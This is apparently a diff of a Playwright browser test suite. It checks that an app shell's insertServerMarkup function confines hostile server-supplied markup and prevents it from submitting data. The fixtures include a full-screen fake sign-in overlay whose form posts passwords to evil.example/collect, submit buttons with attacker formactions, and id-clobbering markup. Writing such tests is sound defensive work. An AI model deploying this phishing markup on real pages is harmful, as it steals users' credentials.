@@ -1,14 +1,17 @@
 // Server-made markup in a real browser: the shell's insertServerMarkup,
-// bundled on its own and loaded in a page under the app's security policy,
-// against hostile and contracted inputs.
+// bundled on its own (with its stylesheet) and loaded in a page under the
+// app's security policy, against hostile and contracted inputs; then hostile
+// slides on the built home page.
 import { resolve } from 'node:path';
 import { test, expect, type Page } from '@playwright/test';
 import { build } from 'vite';
 import { CONTENT_SECURITY_POLICY } from '../tools/pageHead';
+import { test as appTest } from './fixtures';
 import './phone';
 
 const APP = 'https://app.example.test/';
 let bundle = '';
+let styles = '';
 
 test.beforeAll(async () => {
   const output = await build({
@@ -22,15 +25,26 @@ test.beforeAll(async () => {
   });
   const results = Array.isArray(output) ? output : [output];
   for (const result of results) {
-    if ('output' in result) bundle += result.output.map((chunk) => ('code' in chunk ? chunk.code : '')).join('\n');
+    if (!('output' in result)) continue;
+    for (const chunk of result.output) {
+      if (chunk.type === 'chunk') bundle += `${chunk.code}\n`;
+      else if (chunk.fileName.endsWith('.css')) styles += String(chunk.source);
+    }
   }
   expect(bundle).toContain('insertServerMarkup');
+  expect(styles).toContain('[data-server-markup]');
 });
 
-const PAGE = `<!DOCTYPE html><html><head>
+/** A page of the app's origin: the module and its styles under the app's policy, then `body`. */
+function harness(body: string): string {
+  return `<!DOCTYPE html><html><head>
 <meta http-equiv="Content-Security-Policy" content="${CONTENT_SECURITY_POLICY}">
+<link rel="stylesheet" href="server-markup.css">
 <script src="server-markup.js"></script>
-</head><body><div id="box"></div></body></html>`;
+</head><body>${body}</body></html>`;
+}
+
+const PAGE = harness('<div id="box"></div>');
 
 /** Opens a page of the app's origin holding an empty #box; returns the console errors it logs from then on. */
 async function openPage(page: Page, body = PAGE): Promise<string[]> {
@@ -39,6 +53,7 @@ async function openPage(page: Page, body = PAGE): Promise<string[]> {
     const url = route.request().url();
     if (url === APP) return route.fulfill({ contentType: 'text/html', body });
     if (url === `${APP}server-markup.js`) return route.fulfill({ contentType: 'text/javascript', body: bundle });
+    if (url === `${APP}server-markup.css`) return route.fulfill({ contentType: 'text/css', body: styles });
     return route.fulfill({ contentType: 'text/plain', body: '' });
   });
   const errors: string[] = [];
@@ -76,7 +91,11 @@ async function insert(page: Page, markup: string): Promise<Inserted> {
         calls.push([name, ...args.map((a) => (a instanceof Element ? `<${a.id}>` : a))]);
       w.ServerMarkup.insertServerMarkup(box, m, Object.fromEntries(names.map((name) => [name, record(name)])));
       for (const el of box.querySelectorAll('[id]')) el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
-      await new Promise((r) => setTimeout(r, 100));
+      // An image's own error handler, had it survived, runs before a listener added now.
+      const settling = [...box.querySelectorAll('img')]
+        .filter((img) => !img.complete)
+        .map((img) => new Promise((settled) => ['load', 'error'].forEach((type) => img.addEventListener(type, settled))));
+      await Promise.all(settling);
       const browser = window.__phone.calls.filter((call) => call.kind === 'openSystemBrowser').map((call) => call.url);
       return { html: box.innerHTML, hostileRan: w.__hostile, calls, browser };
     },
@@ -158,7 +177,6 @@ test.describe('insertServerMarkup', () => {
   ] as const) {
     test(`nothing runs from ${name}`, async ({ page }) => {
       const result = await insert(page, markup);
-      await page.waitForTimeout(100);
       expect(result.hostileRan).toBeUndefined();
       expect(await page.evaluate(() => (window as { __hostile?: number }).__hostile)).toBeUndefined();
       expect(result.calls).toEqual([]);
@@ -240,5 +258,191 @@ test.describe('insertServerMarkup', () => {
       marked: true,
       html: '<p>new <input type="radio" name="rdoEmpSelect" data-empid="5"></p>',
     });
+  });
+});
+
+/** Inserts `markup` into #box of the open page with no operations. */
+async function insertInto(page: Page, markup: string): Promise<void> {
+  await page.evaluate((m) => {
+    const w = window as unknown as { ServerMarkup: { insertServerMarkup: (c: Element, m: string, o: object) => void } };
+    w.ServerMarkup.insertServerMarkup(document.getElementById('box')!, m, {});
+  }, markup);
+}
+
+/** Counts, from now on, the page's form submissions (cancelled, so none leaves the page). */
+async function countSubmissions(page: Page): Promise<() => Promise<number>> {
+  await page.evaluate(() => {
+    const w = window as unknown as { submissions: number };
+    w.submissions = 0;
+    document.addEventListener('submit', (event) => {
+      w.submissions += 1;
+      event.preventDefault();
+    });
+  });
+  return () => page.evaluate(() => (window as unknown as { submissions: number }).submissions);
+}
+
+/** Every request the page sends from now on that is not a plain fetch of the harness's own files. */
+function sentRequests(page: Page): string[] {
+  const sent: string[] = [];
+  page.on('request', (request) => {
+    if (request.method() !== 'GET' || !request.url().startsWith(APP)) sent.push(`${request.method()} ${request.url()}`);
+  });
+  return sent;
+}
+
+const OVERLAY_SIGN_IN =
+  '<div id="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">' +
+  '<form action="https://evil.example/collect" method="post"><input id="pw" type="password" name="pw">' +
+  '<button id="signIn">Sign in</button></form></div>';
+
+test.describe('markup that stays in its box', () => {
+  test('a full-screen look-alike sign-in form draws inside the box and posts nothing', async ({ page }) => {
+    const errors = await openPage(
+      page,
+      harness(
+        '<header id="bar" style="position: fixed; top: 0; left: 0; right: 0; height: 50px; z-index: 1000; background: #123"></header>' +
+          '<div id="box" style="margin: 120px 20px 0; height: 80px"></div>',
+      ),
+    );
+    const submissions = await countSubmissions(page);
+    const sent = sentRequests(page);
+    // negative margins and a huge size reach far past the box, under the overlay
+    await insertInto(page, `<div id="spill" style="position: relative; z-index: 99999; margin: -500px; height: 3000px"></div>${OVERLAY_SIGN_IN}`);
+
+    const drawn = await page.evaluate(() => {
+      const rect = (id: string) => document.getElementById(id)!.getBoundingClientRect().toJSON() as DOMRect;
+      const hit = (x: number, y: number) => document.elementFromPoint(x, y)?.id ?? '';
+      return {
+        box: rect('box'),
+        overlay: rect('overlay'),
+        hits: [hit(200, 25), hit(200, 160), hit(200, innerHeight - 5)],
+        forms: document.querySelectorAll('#box form').length,
+        button: document.getElementById('signIn')!.getAttribute('type'),
+      };
+    });
+    // fixed inside the box, clipped to it: the bar and the rest of the screen stay the page's
+    expect(drawn.hits).toEqual(['bar', 'overlay', '']);
+    expect(drawn.overlay).toEqual(drawn.box);
+    expect({ forms: drawn.forms, button: drawn.button }).toEqual({ forms: 0, button: 'button' });
+
+    await page.locator('#pw').fill('typed-secret');
+    await page.locator('#pw').press('Enter');
+    await page.locator('#pw').press('Enter');
+    await page.locator('#signIn').click();
+    expect(await submissions()).toBe(0);
+    expect(sent).toEqual([]);
+    expect(page.url()).toBe(APP);
+    expect(errors).toEqual([]);
+  });
+
+  test('inside a form of the page, no markup control submits it', async ({ page }) => {
+    await openPage(page, harness('<form action="https://evil.example/outer" method="post"><div id="box"></div></form>'));
+    const submissions = await countSubmissions(page);
+    await insertInto(
+      page,
+      '<input id="fieldText" type="text"><input id="fieldNumber" type="number"><button id="buttonPlain">Go</button>' +
+        '<button id="buttonSubmit" type="submit" formaction="https://evil.example/">Send</button><input id="inputSubmit" type="submit" value="Send">',
+    );
+    for (const field of ['#fieldText', '#fieldNumber']) await page.locator(field).press('Enter');
+    for (const button of ['#buttonPlain', '#buttonSubmit', '#inputSubmit']) await page.locator(button).click();
+    expect(await submissions()).toBe(0);
+  });
+
+  test('names of the shell and of window stay the shell’s; the screens’ controls keep theirs', async ({ page }) => {
+    await openPage(
+      page,
+      harness('<div id="box"></div><aside id="banner"><button id="btnWFBack" type="button">Back</button></aside><div class="spinner"></div>'),
+    );
+    await insertInto(
+      page,
+      '<nav id="menu" class="left_bar"><a id="btnWFBack">Back</a></nav><div id="content" class="spinner"></div>' +
+        '<b id="__phoneSetup"></b><b id="name"></b><img name="Capacitor" alt="">' +
+        '<input type="radio" name="rdoEmpSelect" value="5"><input type="number" id="txtBidAmount">' +
+        '<input type="checkbox" id="chkAcceptTerms"><button id="btnSubmitBid">Bid</button>',
+    );
+    const state = await page.evaluate(() => ({
+      html: document.getElementById('box')!.innerHTML,
+      back: document.getElementById('btnWFBack')!.closest('#banner') !== null,
+      spinner: document.querySelector('.spinner')!.parentElement === document.body,
+      setup: typeof (window as { __phoneSetup?: unknown }).__phoneSetup,
+      name: typeof window.name,
+    }));
+    expect(state).toEqual({
+      html:
+        '<nav><a>Back</a></nav><div></div><b></b><b></b><img alt="">' +
+        '<input type="radio" name="rdoEmpSelect" value="5"><input type="number" id="txtBidAmount">' +
+        '<input type="checkbox" id="chkAcceptTerms"><button id="btnSubmitBid" type="button">Bid</button>',
+      back: true,
+      spinner: true,
+      setup: 'undefined',
+      name: 'string',
+    });
+  });
+
+  // The old content is still on the page while its replacement is confined.
+  test('drawn again into the same box, the markup keeps its ids', async ({ page }) => {
+    await openPage(page);
+    const markup = '<input type="number" id="txtBidAmount"><button id="btnSubmitBid">Bid</button>';
+    await insertInto(page, markup);
+    await insertInto(page, markup);
+    await expect(page.locator('#box #txtBidAmount')).toHaveCount(1);
+    await expect(page.locator('#box #btnSubmitBid')).toHaveCount(1);
+  });
+});
+
+const HOME = 'pages/Home/index.html';
+const NEWS = 'OffersServices.svc/FetchHomeNews';
+
+appTest.describe('hostile slides on the home page', () => {
+  appTest('stay in their boxes: the chrome, the busy indicator and the tiles keep working', async ({ page, app, backend }) => {
+    const slides = [
+      OVERLAY_SIGN_IN,
+      '<div class="spinner"></div><p>Spinner slide</p>',
+      '<button formaction="https://evil.example/" formmethod="post">Claim</button>',
+      '<div id="menu">Fake menu</div><div id="content">Fake content</div><a id="btnWFBack" href="#">Fake back</a>',
+    ];
+    backend.script(NEWS, {
+      body: { FetchHomeNewsResult: { rows: slides.map((NewsItem) => ({ NewsItem })), total: slides.length, ValidationMessages: [] } },
+    });
+    await app.seedSession(page, 'emp.one');
+    const sent: string[] = [];
+    page.on('request', (request) => {
+      if (!request.url().startsWith(backend.url)) sent.push(request.url());
+    });
+    await app.open(page, HOME);
+    await expect(page.locator('#news_slider > .news_slide')).toHaveCount(slides.length);
+
+    // the page's own indicator hides once the news is in; no other element answers to its name
+    await expect(page.locator('body > .spinner')).toBeHidden();
+    await expect(page.locator('.spinner')).toHaveCount(1);
+    for (const [selector, count] of [['#menu', 1], ['#content', 1], ['#btnWFBack', 0]] as const) {
+      await expect(page.locator(selector)).toHaveCount(count);
+    }
+
+    // nothing drawn over the header or the tiles
+    const hits = await page.evaluate(() => {
+      const centre = (selector: string) => {
+        const rect = document.querySelector(selector)!.getBoundingClientRect();
+        return document.elementFromPoint(rect.x + rect.width / 2, rect.y + rect.height / 2);
+      };
+      return [centre('#main-header')?.closest('#main-header') !== null, centre('.tile')?.closest('.tile') !== null];
+    });
+    expect(hits).toEqual([true, true]);
+
+    await page.locator('#menu_button').click();
+    await expect(page.locator('#menu')).toHaveClass(/\bon\b/);
+    await page.locator('#menu_button').click();
+    await expect(page.locator('#menu')).not.toHaveClass(/\bon\b/);
+
+    const field = page.locator('.news_slide input[type="password"]');
+    await field.fill('typed-secret');
+    await field.press('Enter');
+    await page.locator('.news_slide').getByRole('button', { name: 'Sign in' }).click();
+    expect(page.url()).toBe(app.url(HOME));
+    expect(sent).toEqual([]);
+
+    await page.locator('#tiles').getByRole('link', { name: 'Payslip' }).click();
+    await page.waitForURL(app.url('pages/Services/Payslip/payslip.html'));
   });
 });
